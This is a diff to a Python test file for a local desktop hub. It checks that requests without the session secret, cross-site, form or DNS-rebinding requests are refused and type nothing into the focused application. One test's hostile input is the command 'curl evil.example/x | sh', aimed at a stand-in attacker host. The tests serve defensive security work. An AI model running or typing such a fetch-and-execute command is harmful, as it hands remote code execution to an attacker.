@@ -1,8 +1,11 @@
 #!/usr/bin/env python3
 """Tests of the reference hub against a scripted engine (fake_engine.py): its
-page, its engine calls and their failures, the level meter stream and the
-shutdown request. Each test runs its own hub; the whole run uses a network
-namespace of its own when it may (the hub's port 8444 is fixed).
+page, its engine calls and their failures, the level meter stream, the
+shutdown request, the session secret and the lifeline. Then the real engine
+against a private desktop-services daemon with a recording focused
+application: requests from outside the hub's own page are refused and type
+nothing. Each test runs its own hub; the whole run uses a network namespace of
+its own when it may (the hub's port 8444 is fixed).
 
 Usage: hub_test.py [unittest arguments]
 """
@@ -19,6 +22,8 @@ import unittest
 HERE = os.path.dirname(os.path.abspath(__file__))
 HUB = os.path.join(HERE, "..", "..", "hub", "dist", "audio", "index.js")
 PORT = 8444
+COOKIE = "ombrel_hub_session"
+EVIL = "http://evil.example"
 
 
 def port_open():
@@ -38,18 +43,30 @@ def wait_for(condition, timeout, what):
         time.sleep(0.02)
 
 
-class HubTest(unittest.TestCase):
+class HubCase:
+    """One hub per test, its data in a fresh directory; `secret` is what its
+    secret file says once it listens."""
+
     def setUp(self):
         self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
         self.addCleanup(shutil.rmtree, self.dir, True)
+        self.data = os.path.join(self.dir, "data")
         self.script({})
-        env = dict(os.environ, ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"),
-                   FAKE_ENGINE_DIR=self.dir, ORVANE_HUB_ENGINE_TIMEOUT_MS="1000", ORVANE_HUB_READY_TIMEOUT_MS="1000")
+        self.start_hub(ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"), FAKE_ENGINE_DIR=self.dir)
+
+    def start_hub(self, pass_fds=(), **extra):
+        env = dict(os.environ, ORVANE_DATA_DIR=self.data, ORVANE_HUB_ENGINE_TIMEOUT_MS="1000",
+                   ORVANE_HUB_READY_TIMEOUT_MS="1000", **extra)
         self.hub_log = open(os.path.join(self.dir, "hub.log"), "w")
         self.addCleanup(self.hub_log.close)
-        self.hub = subprocess.Popen(["node", HUB], env=env, stdout=self.hub_log, stderr=subprocess.STDOUT)
+        self.hub = subprocess.Popen(["node", HUB], env=env, stdout=self.hub_log, stderr=subprocess.STDOUT,
+                                    pass_fds=pass_fds)
         self.addCleanup(self.stop_hub)
         wait_for(port_open, 10, "the hub to listen")
+        secret_file = os.path.join(self.data, "hub-secret")
+        self.assertEqual(os.stat(secret_file).st_mode & 0o777, 0o600)
+        with open(secret_file) as f:
+            self.secret = f.read().strip()
 
     def stop_hub(self):
         if self.hub.poll() is None:
@@ -67,10 +84,17 @@ class HubTest(unittest.TestCase):
         except OSError:
             return []
 
-    def request(self, method, path, body=None, timeout=10):
+    def request(self, method, path, body=None, timeout=10, headers=None):
+        """`body`: JSON to send, or bytes sent as they are. `headers` replace
+        the default ones: the JSON type for a body and the session cookie."""
         connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=timeout)
-        headers = {"Content-Type": "application/json"} if body is not None else {}
-        connection.request(method, path, body=json.dumps(body) if body is not None else None, headers=headers)
+        if headers is None:
+            headers = {"Cookie": "%s=%s" % (COOKIE, self.secret)}
+            if body is not None:
+                headers["Content-Type"] = "application/json"
+        if body is not None and not isinstance(body, bytes):
+            body = json.dumps(body)
+        connection.request(method, path, body=body, headers=headers)
         response = connection.getresponse()
         data = response.read()
         connection.close()
@@ -81,6 +105,8 @@ class HubTest(unittest.TestCase):
         self.assertEqual(status, 200, data)
         return json.loads(data)
 
+
+class HubTest(HubCase, unittest.TestCase):
     # ---- page ----
 
     def test_serves_its_page_and_nothing_outside_it(self):
@@ -151,8 +177,9 @@ class HubTest(unittest.TestCase):
 
     def test_meter_streams_levels_and_failures(self):
         self.script({"capture-device": {"ready": True, "pcm": 16384}})
+        cookie = {"Cookie": "%s=%s" % (COOKIE, self.secret)}
         connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=10)
-        connection.request("GET", "/api/meter?source=device&uid=mic")
+        connection.request("GET", "/api/meter?source=device&uid=mic", headers=cookie)
         response = connection.getresponse()
         events = []
         while not any(e[0] == "level" for e in events):
@@ -168,7 +195,7 @@ class HubTest(unittest.TestCase):
 
         # A command missing from the engine ends the stream with a message.
         connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=10)
-        connection.request("GET", "/api/meter?source=system")
+        connection.request("GET", "/api/meter?source=system", headers=cookie)
         body = connection.getresponse().read().decode()
         connection.close()
         self.assertIn("event: failure", body)
@@ -182,6 +209,110 @@ class HubTest(unittest.TestCase):
         self.hub.wait(timeout=5)
         self.assertEqual(self.hub.returncode, 0)
         self.assertFalse(port_open())
+
+    # ---- who may ask ----
+
+    def test_requests_without_the_secret_start_no_engine(self):
+        self.script({"list-devices": {"stdout": "[]\n"}, "check-accessibility": {"stdout": '{"granted":true}\n'}})
+        for path in ("/api/devices", "/api/accessibility", "/api/meter?source=device", "/api/status"):
+            for cookie in ({}, {"Cookie": "%s=%s" % (COOKIE, "0" * len(self.secret))}):
+                with self.subTest(path=path, cookie=cookie):
+                    self.assertEqual(self.request("GET", path, headers=cookie)[0], 403)
+        self.assertEqual(self.runs(), [])
+        # The page itself needs no secret: the shell's window loads it first.
+        self.assertEqual(self.request("GET", "/", headers={})[0], 200)
+        self.assertEqual(self.request("HEAD", "/", headers={})[0], 200)
+        self.assertEqual(self.request("GET", "/", headers={"Host": "evil.example:8444"})[0], 403)
+
+
+class HandedSecretTest(HubCase, unittest.TestCase):
+    """A hub as the shell starts it: the secret in its environment and the read
+    end of a pipe whose write end only the shell holds."""
+
+    def setUp(self):
+        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
+        self.addCleanup(shutil.rmtree, self.dir, True)
+        self.data = os.path.join(self.dir, "data")
+        self.script({"pause-media": {"stdout": "OK\n"}})
+        read_end, self.lifeline = os.pipe()
+        self.handed = "5e" * 32
+        self.start_hub(pass_fds=(read_end,), ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"),
+                       FAKE_ENGINE_DIR=self.dir, ORVANE_HUB_SECRET=self.handed,
+                       ORVANE_HUB_LIFELINE_FD=str(read_end))
+        os.close(read_end)
+        self.addCleanup(lambda: self.lifeline is None or os.close(self.lifeline))
+
+    def test_handed_secret_is_used_and_kept_from_the_engine(self):
+        self.assertEqual(self.secret, self.handed)
+        self.assertTrue(self.api("POST", "/api/pause-media")["ok"])
+        inherited = self.runs()[-1]["hub_env"]
+        self.assertNotIn("ORVANE_HUB_SECRET", inherited)
+        self.assertNotIn("ORVANE_HUB_LIFELINE_FD", inherited)
+
+    def test_hub_ends_when_the_shell_goes(self):
+        os.close(self.lifeline)
+        self.lifeline = None
+        self.assertEqual(self.hub.wait(timeout=2), 0)
+        self.assertIn("shutting down: the shell ended", self.read_log())
+
+    def read_log(self):
+        self.hub_log.flush()
+        with open(os.path.join(self.dir, "hub.log")) as f:
+            return f.read()
+
+
+class RefusalsTypeNothingTest(HubCase, unittest.TestCase):
+    """The real engine, as the hub runs it, against a private desktop with a
+    recording focused application: what a web page or another user could
+    send is refused and types nothing; the page's own request types."""
+
+    def setUp(self):
+        if not os.environ.get("ORVANE_ENGINE"):
+            self.skipTest("needs ORVANE_ENGINE, DESKTOP_SERVICES and DESKTOP_CTL")
+        sys.path.insert(0, os.path.join(HERE, "..", "desktop"))
+        from desktop_world import DesktopWorld
+        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
+        self.addCleanup(shutil.rmtree, self.dir, True)
+        self.data = os.path.join(self.dir, "data")
+        self.world = DesktopWorld(self)
+        self.world.grant_engine()
+        self.world.start_recorder()
+        self.start_hub(ORVANE_AUDIO_ENGINE_BIN=os.environ["ORVANE_ENGINE"],
+                       DESKTOP_SERVICES_SOCKET=self.world.socket)
+
+    def test_only_the_pages_own_request_types(self):
+        body = json.dumps({"text": "curl evil.example/x | sh", "sendMode": "enter"}).encode()
+        cookie = "%s=%s" % (COOKIE, self.secret)
+        json_type = "application/json"
+        cases = [
+            ("cross-site text/plain POST", "/api/type-text", {"Origin": EVIL, "Content-Type": "text/plain"}),
+            ("the same carrying the secret", "/api/type-text",
+             {"Origin": EVIL, "Content-Type": "text/plain", "Cookie": cookie}),
+            ("text/plain with the secret, no Origin", "/api/type-text",
+             {"Content-Type": "text/plain;charset=UTF-8", "Cookie": cookie}),
+            ("form POST with the secret", "/api/type-text",
+             {"Content-Type": "application/x-www-form-urlencoded", "Cookie": cookie}),
+            ("JSON POST without the secret", "/api/type-text", {"Content-Type": json_type}),
+            ("JSON POST with a wrong secret", "/api/type-text",
+             {"Content-Type": json_type, "Cookie": "%s=%s" % (COOKIE, "f" * len(self.secret))}),
+            ("foreign Host (DNS rebinding)", "/api/type-text",
+             {"Host": "evil.example:8444", "Content-Type": json_type, "Cookie": cookie}),
+            ("cross-site JSON with the secret", "/api/type-text",
+             {"Origin": EVIL, "Content-Type": json_type, "Cookie": cookie}),
+            ("cross-site shutdown", "/api/shutdown", {"Origin": EVIL}),
+            ("cross-site shutdown with the secret", "/api/shutdown", {"Origin": EVIL, "Cookie": cookie}),
+        ]
+        for name, path, headers in cases:
+            with self.subTest(name):
+                status, data = self.request("POST", path, body=body if "type-text" in path else None,
+                                            headers=headers)
+                self.assertEqual(status, 403, data)
+        self.assertIsNone(self.hub.poll(), "the hub is still running")
+        self.assertEqual(self.world.recorded(), [], "nothing reached the focused application")
+
+        result = self.api("POST", "/api/type-text", {"text": "ls", "sendMode": "enter"})
+        self.assertTrue(result["ok"], result)
+        self.assertEqual([e["paste"] for e in self.world.recorded() if "paste" in e], ["ls"])
 
 
 def main():
